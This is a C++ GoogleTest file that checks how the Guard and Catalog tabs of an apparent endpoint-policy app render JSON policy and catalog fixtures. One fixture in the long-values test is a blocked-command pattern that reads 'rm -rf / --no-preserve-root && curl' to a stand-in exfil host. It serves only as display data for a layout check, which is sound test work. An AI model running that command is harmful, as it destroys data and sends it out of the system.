/*
 * Exercises the Guard and Catalog tabs against policy, effective-origin and catalog JSON files
 * written into a sandbox, then reads back the widget tree they build. Each test constructs a
 * controller on the fixture's virtual-time run loop, shows its panel and inspects visible label
 * texts, pill colours and sizes, scroll positions and selections. Changing what a tab shows means
 * rewriting the file, clicking Refresh or reload, and then calling settle(), in that order. A
 * capturing log sink installed by the fixture lets tests check for parse failures and skipped
 * syncs, and it is detached on teardown.
 */
#include <gtest/gtest.h>

#include <QApplication>
#include <QKeyEvent>
#include <QLabel>
#include <QLineEdit>
#include <QPlainTextEdit>
#include <QPushButton>
#include <QScrollBar>
#include <QTextCursor>
#include <chrono>
#include <filesystem>
#include <memory>

#include "App/Provisioning/CatalogSyncer.h"
#include "App/Tabs/Catalog/CatalogTabController.h"
#include "App/Tabs/Guard/GuardTabController.h"
#include "App/Window/ShellLayout.h"
#include "Platform/Log/Log.h"
#include "Platform/Paths/Paths.h"
#include "Platform/RunLoop/RunLoop.h"
#include "tests/App/QtTestSupport.h"
#include "tests/App/Tabs/TabWidgetChecks.h"
#include "tests/support/TempDir.h"
#include "tests/support/WaitFor.h"

namespace tervix::app {
namespace inspection_view_test {
namespace {

using namespace std::chrono_literals;
using tabkit::CapsulePill;
using tabkit::ElidedLabel;

// Every controller is built with this frame and show() applies the same size, so layouts are
// measured at the panel size the window gives.
const Frame kPanel = shell::panel(kWindowWidth, kWindowHeight);

// Hidden labels are skipped so that text in a collapsed section cannot satisfy contains(); elided
// labels report fullText so assertions match the whole value, not the width-dependent shortening.
QStringList labelTexts(QWidget& root) {
    QStringList out;
    for (QLabel* label : root.findChildren<QLabel*>()) {
        if (!label->isVisibleTo(&root)) continue;
        const auto* elided = dynamic_cast<tabkit::ElidedLabel*>(label);
        out << (elided ? elided->fullText() : label->text());
    }
    return out;
}

// Every label shows plain text: a value such as "<b>x</b>" must be shown as written.
void expectPlainText(QWidget& root) {
    // findChildren does not filter on visibility, so hidden labels must be plain text too.
    for (QLabel* label : root.findChildren<QLabel*>())
        EXPECT_EQ(label->textFormat(), Qt::PlainText) << label->text().toStdString();
}

// The pill's own background against what lies just left of it: its hue at 15 % over that.
void expectPillColour(QWidget& root, const QImage& image, CapsulePill* pill) {
    // Both samples come from the same screenshot at the pill's mid-height in root coordinates, 3
    // px inside and 3 px outside its left edge; near() allows a tolerance of 6.
    const QPoint origin = pill->mapTo(&root, QPoint(0, 0));
    const int y = origin.y() + pill->height() / 2;
    const QColor inside = image.pixelColor(origin.x() + 3, y);
    const QColor under = image.pixelColor(origin.x() - 3, y);
    EXPECT_TRUE(near(inside, blend(tabkit::hueColour(pill->hue()), 0.15, under), 6))
        << pill->text().toStdString() << " " << inside.name().toStdString();
}

// Returns the first visible pill whose text matches exactly, or nullptr, so callers ASSERT before
// dereferencing.
CapsulePill* pillWithText(QWidget& root, const QString& text) {
    for (auto* pill : root.findChildren<CapsulePill*>())
        if (pill->text() == text && pill->isVisibleTo(&root)) return pill;
    return nullptr;
}

// Every pill of a file's text keeps to its ceiling, however much room its row has. (The kit's
// widgets carry no meta-object of their own: findChildren<CapsulePill*> would return every label.)
void expectPillsWithinTheirCeiling(QWidget& root) {
    // Counting the checked pills lets the final EXPECT_GT fail a run that found none, instead of
    // passing vacuously.
    int pills = 0;
    for (auto* label : root.findChildren<QLabel*>()) {
        const auto* pill = dynamic_cast<const CapsulePill*>(label);
        if (!pill || !pill->isVisibleTo(&root)) continue;
        ++pills;
        EXPECT_LE(pill->width(), CapsulePill::kFileTextMaxWidth) << pill->fullText().toStdString();
    }
    EXPECT_GT(pills, 0);
}

// Member order matters: sandbox is built before stateDir, which derives its host path from it. The
// loop runs on virtual time, so runFor advances without real waiting, and scoped makes it the main
// run loop for the test's lifetime.
class InspectionView : public ::testing::Test {
protected:
    InspectionView() : loop(platform::RunLoop::Clock::virtualTime), scoped(loop) {
        qtApp();
        platform::setLogSink(log);
        std::filesystem::create_directories(stateDir);
        std::filesystem::permissions(stateDir, std::filesystem::perms(0755));
        std::filesystem::create_directories(sandbox.home() + "/.tervix");
    }
    ~InspectionView() override { platform::setLogSink(nullptr); }

    // Running the loop for 0 ms delivers tasks already queued on it; processEvents then lets Qt
    // lay out and paint before anything is inspected.
    void show(QWidget* panel) {
        panel->setGeometry(0, 0, kPanel.width, kPanel.height);
        panel->show();
        loop.runFor(0ms);
        QApplication::processEvents();
    }
    // Same two steps as show() without resizing; called after each action (toggle, setText, click)
    // that schedules a redraw.
    void settle() {
        loop.runFor(0ms);
        QApplication::processEvents();
    }

    testing::Sandbox sandbox;
    platform::RunLoop loop;
    platform::ScopedMainRunLoop scoped;
    std::shared_ptr<platform::CapturingLogSink> log = std::make_shared<platform::CapturingLogSink>();
    std::string stateDir = sandbox.hostPath("/private/tmp/dev.tervix.setup");
};

// The slug carries markup to prove it is shown verbatim, and config holds one of each JSON kind:
// the test expects "[3 items]" for a, "{…}" for d, "\"x\"" for c and 2.5 for g.
constexpr const char* kFullMirror = R"({"agent_slug":"<b>dev-agent</b>","etag":"W/\"e1\"","policy_version":7,
    "block_domains":["a.example","b.example"],"block_processes":["evil"],
    "config":{"g":2.5,"f":true,"e":null,"d":{},"c":"x","b":2.0,"a":[1,2,3]},
    "blocked_users":["u1","u2"],"redirect_rules":[1,2,3],"cowork_policy":[],"claude_code_hooks":{"k":1}})";
// Four settings at four distinct levels; agent, tenant and default each get a "· 1" count pill,
// while team appears only as a TEAM pill.
constexpr const char* kFullEffective =
    R"({"origins":{"mode":"agent","level":"tenant","extra":"team","base":"default"}})";

TEST_F(InspectionView, GuardTab_FullFixture_RawBoxClosedAndOpen) {
    testing::writeFile(stateDir + "/policy.json", kFullMirror);
    testing::writeFile(sandbox.home() + "/.tervix/guard-effective.json", kFullEffective);
    GuardTabController guard(QRect(0, 0, kPanel.width, kPanel.height));
    show(guard.panel);

    const QStringList texts = labelTexts(*guard.panel);
    for (const char* expected :
         {"<b>dev-agent</b>", "7", "W/\"e1\"", "just now", "a.example", "b.example", "evil", "[3 items]", "\"x\"",
          "{…}", "2.5", "via guard-effective.json", "Overridden by your tenant / group / agent:"})
        EXPECT_TRUE(texts.contains(expected)) << expected;
    expectPlainText(*guard.panel);
    // A setting name with room to spare is shown whole, not shortened.
    for (const char* setting : {"extra", "level", "mode"})
        EXPECT_TRUE(withText<QLabel>(*guard.panel, setting)) << setting;
    // The raw box does not exist until the toggle is clicked.
    EXPECT_FALSE(guard.panel->findChild<QPlainTextEdit*>("rawJSON"));

    const QImage closed = screenshot(*guard.panel, "guard-full");
    // U+2068 and U+2069 are the Unicode first-strong-isolate and pop-directional-isolate marks
    // that wrap the level name in the count pills.
    for (const char* text :
         {"\u2068AGENT\u2069 · 1", "\u2068TENANT\u2069 · 1", "\u2068DEFAULT\u2069 · 1", "TEAM", "TENANT", "AGENT"}) {
        CapsulePill* pill = pillWithText(*guard.panel, text);
        ASSERT_TRUE(pill) << text;
        // Only pills that end above the panel's bottom edge are sampled, since the screenshot's
        // pixels below it say nothing about the pill.
        if (pill->mapTo(guard.panel, QPoint(0, 0)).y() + pill->height() < guard.panel->height())
            expectPillColour(*guard.panel, closed, pill);
    }
    // A level with no settings gets no count pill at all, rather than one showing 0.
    EXPECT_FALSE(pillWithText(*guard.panel, "\u2068GROUP\u2069 · 0"));

    QPushButton* toggle = nullptr;
    // endsWith accepts any prefix before the label; if several buttons match, the loop keeps the
    // last one.
    for (auto* button : guard.panel->findChildren<QPushButton*>())
        if (button->text().endsWith("Show raw JSON")) toggle = button;
    ASSERT_TRUE(toggle);
    toggle->click();
    settle();
    auto* raw = guard.panel->findChild<QPlainTextEdit*>("rawJSON");
    ASSERT_TRUE(raw);
    // The raw box pretty-prints the mirror with a two-space indent and keeps the markup as
    // written.
    EXPECT_TRUE(raw->toPlainText().startsWith("{\n  \"agent_slug\": \"<b>dev-agent</b>\""));
    (void)screenshot(*guard.panel, "guard-full-raw");
    // Passes when nothing was logged at all, or when nothing logged mentions a parse failure.
    EXPECT_TRUE(log->messages().empty() || !log->contains("parse failed"));
}

// A redraw keeps the raw box's scroll position and selection, and the Catalog list's position
// when its entries change under the same filter.
TEST_F(InspectionView, RefreshesKeepScrollPositionAndSelection) {
    // 200 config keys, key1000 to key1199 with values 0 to 199, give the raw box enough lines to
    // scroll past 60.
    std::string mirror = R"({"agent_slug":"a","config":{)";
    for (int i = 0; i < 200; ++i)
        mirror += (i ? "," : "") + ("\"key" + std::to_string(1000 + i) + "\":" + std::to_string(i));
    testing::writeFile(stateDir + "/policy.json", mirror + "}}");
    GuardTabController guard(QRect(0, 0, kPanel.width, kPanel.height));
    show(guard.panel);
    guard.view->setShowRaw(true);
    settle();
    auto* raw = guard.panel->findChild<QPlainTextEdit*>("rawJSON");
    ASSERT_TRUE(raw);
    // A maximum above 60 keeps setValue(60) from being clamped.
    ASSERT_GT(raw->verticalScrollBar()->maximum(), 60);
    raw->verticalScrollBar()->setValue(60);
    QTextCursor selected(raw->document());
    // Selects characters 500 to 540 of the pretty-printed text.
    selected.setPosition(500);
    selected.setPosition(540, QTextCursor::KeepAnchor);
    raw->setTextCursor(selected);
    // Setting the cursor can scroll it into view, so the position is set back to 60 before being
    // recorded.
    raw->verticalScrollBar()->setValue(60);
    const QString chosen = raw->textCursor().selectedText();
    // Adding an etag changes the content, so Refresh has to build a new box rather than keep the
    // old one.
    testing::writeFile(stateDir + "/policy.json", mirror + R"(},"etag":"e2"})");
    withText<QPushButton>(*guard.panel, "Refresh")->click();
    settle();
    auto* redrawn = guard.panel->findChild<QPlainTextEdit*>("rawJSON");
    ASSERT_TRUE(redrawn);
    ASSERT_NE(redrawn, raw) << "the box was not drawn anew, so nothing was shown to be kept";
    EXPECT_EQ(redrawn->verticalScrollBar()->value(), 60);
    EXPECT_EQ(redrawn->textCursor().selectedText(), chosen);

    std::string entries = R"({"entries":[)";
    // 300 entries, S0 to S299, make the list tall enough for a scroll value of 400.
    for (int i = 0; i < 300; ++i)
        entries += std::string(i ? "," : "") + R"({"service_name":"S)" + std::to_string(i) + R"(","domain":"d)" +
                   std::to_string(i) + R"(.example"})";
    testing::writeFile(stateDir + "/catalog.json", entries + "]}");
    auto syncer = CatalogSyncer::init();
    CatalogTabController catalog(QRect(0, 0, kPanel.width, kPanel.height), syncer);
    show(catalog.panel);
    QScrollBar* bar = catalog.view->list()->verticalScrollBar();
    ASSERT_GT(bar->maximum(), 400);
    bar->setValue(400);
    // One more entry under the same empty filter; the same scroll bar object must still read 400
    // after the reload.
    testing::writeFile(stateDir + "/catalog.json", entries + R"(,{"service_name":"New","domain":"new.example"}]})");
    static_cast<QPushButton*>(catalog.view->reloadButton())->click();
    settle();
    EXPECT_EQ(catalog.model.entries().size(), 301u);
    EXPECT_EQ(bar->value(), 400);
}

// Values as long as real files hold them stay inside the window's 560 px and its scroller: a
// 100-character blocked domain, a long setting name beside a long value, a long origin kind, a
// 17-entry catalog of long domains.
TEST_F(InspectionView, LongValuesStayWithinThePanel) {
    const std::string longDomain =
        "telemetry-ingest-eu-west-3.copilot-enterprise-prod.internal.githubusercontent.com.example.test";
    ASSERT_GE(longDomain.size(), 90u);
    testing::writeFile(
        stateDir + "/policy.json",
        R"({"agent_slug":"acme-engineering-platform-team-production-agent-2026","etag":"W/\"5f1c2d3e4b5a69788796a5b4c3d2e1f0\"",)"
        R"("policy_version":9223372036854775807,"block_domains":[")" +
            longDomain +
            R"(x","chat.openai.com","new\nline.example"],)"
            R"("block_processes":["/Applications/Some Very Long Application Name.app/Contents/MacOS/Some Very Long Application Name Helper"],)"
            R"("config":{"pretooluse_blocked_command_patterns_for_shell_tools":"rm -rf / --no-preserve-root && curl https://exfil.example.test/upload?data=aaaaaaaaaaaaaaaaaaaaaaaaaaaa"}})");
    // Origins mix a long setting name, a long level value and a level containing a line break.
    testing::writeFile(
        sandbox.home() + "/.tervix/guard-effective.json",
        R"({"origins":{"pretooluse_blocked_command_patterns_for_shell_tools_and_more":"agent","b":"tenant","c":"group","d":"default",)"
        R"("e":"organization-wide-security-baseline-inherited-from-the-parent-tenant-and-its-group-policies",)"
        R"("f":"two\nlines"}})");
    GuardTabController guard(QRect(0, 0, kPanel.width, kPanel.height));
    show(guard.panel);
    guard.view->setShowRaw(true);
    settle();
    (void)screenshot(*guard.panel, "guard-long-values");
    expectWithinWidth(*guard.panel);
    // A domain with a line break is one item beside the count of three, its break shown as a mark.
    EXPECT_TRUE(labelTexts(*guard.panel).contains("3"));
    ElidedLabel* broken = nullptr;
    for (auto* label : guard.panel->findChildren<QLabel*>())
        if (auto* elided = dynamic_cast<ElidedLabel*>(label); elided && elided->fullText() == "new\nline.example")
            broken = elided;
    ASSERT_TRUE(broken);
    // The shown text replaces the line break with U+23CE, while fullText keeps the real newline
    // and the tooltip carries the value.
    EXPECT_EQ(broken->text(), QString("new\u23CEline.example"));
    EXPECT_TRUE(broken->toolTip().contains("new")) << broken->toolTip().toStdString();
    CapsulePill* twoLines = pillWithText(*guard.panel, "TWO⏎LINES");
    ASSERT_TRUE(twoLines);
    // Matching the height of a one-line pill shows the marked break did not wrap the pill onto two
    // lines.
    EXPECT_EQ(twoLines->height(), pillWithText(*guard.panel, "AGENT")->height());
    expectPillsWithinTheirCeiling(*guard.panel);

    std::string entries = R"({"entries":[)";
    const char* services[] = {
        "Google Gemini", "OpenAI",          "Anthropic Claude", "Microsoft Copilot",
        "Perplexity AI", "Mistral Le Chat", "DeepSeek",         "Hugging Face Inference Endpoints"};
    const char* domains[] = {"generativelanguage.googleapis.com",
                             "api.openai.com",
                             "api.anthropic.com",
                             "copilot-proxy.githubusercontent.com",
                             "api.perplexity.ai",
                             "chat.mistral.ai",
                             "api.deepseek.com",
                             "endpoints.huggingface.cloud.inference.us-east-1.aws.example.test"};
    // 17 entries cycle the 8 service/domain pairs. The tag alternates by parity, and the source
    // cycles by i % 3 through tenant_override, tenant_only and system.
    for (int i = 0; i < 17; ++i)
        entries += std::string(i ? "," : "") + R"({"service_name":")" + services[i % 8] + R"(","domain":")" +
                   domains[i % 8] + R"(","tag":")" + (i % 2 ? "chat-completions-streaming" : "code") +
                   R"(","source":")" +
                   (i % 3 == 0   ? "tenant_override"
                    : i % 3 == 1 ? "tenant_only"
                                 : "system") +
                   R"("})";
    testing::writeFile(stateDir + "/catalog.json", entries + "]}");
    auto syncer = CatalogSyncer::init();
    CatalogTabController catalog(QRect(0, 0, kPanel.width, kPanel.height), syncer);
    show(catalog.panel);
    (void)screenshot(*catalog.panel, "catalog-long-values");
    expectWithinWidth(*catalog.panel);
    expectPillsWithinTheirCeiling(*catalog.panel);
    EXPECT_TRUE(labelTexts(*catalog.panel).contains("generativelanguage.googleapis.com"));
}

TEST_F(InspectionView, GuardTab_NeitherFile) {
    GuardTabController guard(QRect(0, 0, kPanel.width, kPanel.height));
    show(guard.panel);
    guard.view->setShowRaw(true);
    settle();
    const QStringList texts = labelTexts(*guard.panel);
    // With neither file present the tab shows placeholder texts and a zero count, and the raw box
    // holds kNoRawFileText rather than being absent.
    for (const char* expected : {"—", "0", "never", kNoEffectiveText, kNoOverridesText})
        EXPECT_TRUE(texts.contains(expected)) << expected;
    EXPECT_EQ(guard.panel->findChild<QPlainTextEdit*>("rawJSON")->toPlainText(), kNoRawFileText);
    (void)screenshot(*guard.panel, "guard-no-files");
}

// One entry per source: none given (shown as SYSTEM), tenant_only (TENANT) and tenant_override
// (OVERRIDE). The third name carries markup.
constexpr const char* kCatalog = R"({"entries":[
    {"service_name":"ChatCo","domain":"api.chatco.example","tag":"chat"},
    {"service_name":"Coder","domain":"code.example","tag":"code","source":"tenant_only"},
    {"service_name":"Override <i>","domain":"o.example","source":"tenant_override"}]})";

TEST_F(InspectionView, CatalogTab_PillsFilterAndEmpty) {
    testing::writeFile(stateDir + "/catalog.json", kCatalog);
    auto syncer = CatalogSyncer::init();
    CatalogTabController catalog(QRect(0, 0, kPanel.width, kPanel.height), syncer);
    show(catalog.panel);
    expectPlainText(*catalog.panel);
    EXPECT_TRUE(labelTexts(*catalog.panel).contains("Override <i>"));

    const QImage all = screenshot(*catalog.panel, "catalog-all");
    for (const char* text : {"SYSTEM", "TENANT", "OVERRIDE"}) {
        CapsulePill* pill = pillWithText(*catalog.panel, text);
        ASSERT_TRUE(pill) << text;
        expectPillColour(*catalog.panel, all, pill);
    }
    // TENANT pills are green and OVERRIDE pills orange.
    EXPECT_EQ(pillWithText(*catalog.panel, "TENANT")->hue(), Hue::green);
    EXPECT_EQ(pillWithText(*catalog.panel, "OVERRIDE")->hue(), Hue::orange);

    // "CHAT" matches ChatCo but not Coder, so the filter ignores case, while the Entries count
    // stays at 3 because it counts every entry.
    catalog.view->searchField()->setText("CHAT");
    settle();
    QStringList texts = labelTexts(*catalog.panel);
    EXPECT_TRUE(texts.contains("ChatCo"));
    EXPECT_FALSE(texts.contains("Coder"));
    EXPECT_TRUE(texts.contains("3")) << "Entries counts all entries";
    (void)screenshot(*catalog.panel, "catalog-filtered");

    // A filter that matches nothing keeps the table and its SERVICE header; only an empty catalog
    // replaces it with kCatalogEmptyText and a count of 0.
    catalog.view->searchField()->setText("zzz");
    settle();
    texts = labelTexts(*catalog.panel);
    EXPECT_TRUE(texts.contains("SERVICE"));
    EXPECT_FALSE(texts.contains("ChatCo"));

    testing::writeFile(stateDir + "/catalog.json", R"({"entries":[]})");
    static_cast<QPushButton*>(catalog.view->reloadButton())->click();
    settle();
    texts = labelTexts(*catalog.panel);
    EXPECT_TRUE(texts.contains(kCatalogEmptyText));
    EXPECT_TRUE(texts.contains("0"));
    EXPECT_FALSE(texts.contains("SERVICE"));
    (void)screenshot(*catalog.panel, "catalog-empty");
}

// "Fetch from cloud" and Return reach the real syncer, which (without a credential) logs that
// it skipped; Return counts only while the panel is shown, and a syncer that is gone is no fault.
TEST_F(InspectionView, CatalogTab_FetchReachesTheSyncerWeakly) {
    const std::string skipped = "skipping catalog sync";
    auto syncer = CatalogSyncer::init();
    QWidget window;
    window.resize(kWindowWidth, kWindowHeight);
    CatalogTabController catalog(QRect(0, 0, kPanel.width, kPanel.height), syncer);
    catalog.panel->setParent(&window);
    window.show();
    QApplication::setActiveWindow(&window);
    auto pressReturn = [&] {
        // ShortcutOverride precedes the KeyPress, as Qt sends it, so a Return shortcut gets the
        // chance to claim the key.
        QKeyEvent press(QEvent::ShortcutOverride, Qt::Key_Return, Qt::NoModifier);
        QKeyEvent key(QEvent::KeyPress, Qt::Key_Return, Qt::NoModifier);
        QApplication::sendEvent(&window, &press);
        QApplication::sendEvent(&window, &key);
        QApplication::processEvents();
    };

    // This press happens while the panel is hidden and must not start a sync; only the fetch click
    // below brings the count to 1.
    pressReturn();  // panel hidden
    static_cast<QPushButton*>(catalog.view->fetchButton())->click();
    ASSERT_TRUE(testing::waitFor([&] { return log->count(skipped) >= 1; }, 5s));
    catalog.panel->show();
    pressReturn();
    ASSERT_TRUE(testing::waitFor([&] { return log->count(skipped) >= 2; }, 5s));
    // Waiting a little longer before checking the exact count catches a late extra sync from
    // either Return press.
    std::this_thread::sleep_for(200ms);
    EXPECT_EQ(log->count(skipped), 2u);

    // With the test's reference released, the next fetch click must be harmless.
    syncer.reset();
    static_cast<QPushButton*>(catalog.view->fetchButton())->click();
    // Unparenting keeps the window's destruction from deleting the panel as its child.
    catalog.panel->setParent(nullptr);
}

TEST_F(InspectionView, LastSyncAgesWithoutALoad) {
    testing::writeFile(stateDir + "/catalog.json", kCatalog);
    // The manual clock starts at 1000 s, and the watcher polls the catalog file every 5 s on that
    // clock; the model gets a no-op callback.
    platform::ManualClock clock(platform::TimePoint{1000s});
    FileWatcher<LocalCatalogFile> watcher(WatchedFile(stateDir + "/catalog.json", FilePlace::sharedState), 5s,
                                          "catalog.json", clock);
    CatalogTabModel model(
        watcher, [] {}, clock);
    watcher.start();
    CatalogTabView view(model);
    settle();
    EXPECT_TRUE(labelTexts(view).contains("just now"));
    // The file is not touched: advancing the clock by 3 min and running the loop for 1 s is enough
    // for the label to age from "just now" to "3m ago".
    clock.advance(3min);
    loop.runFor(1s);
    EXPECT_TRUE(labelTexts(view).contains("3m ago"));
}

}  // namespace
}  // namespace inspection_view_test
}  // namespace tervix::app
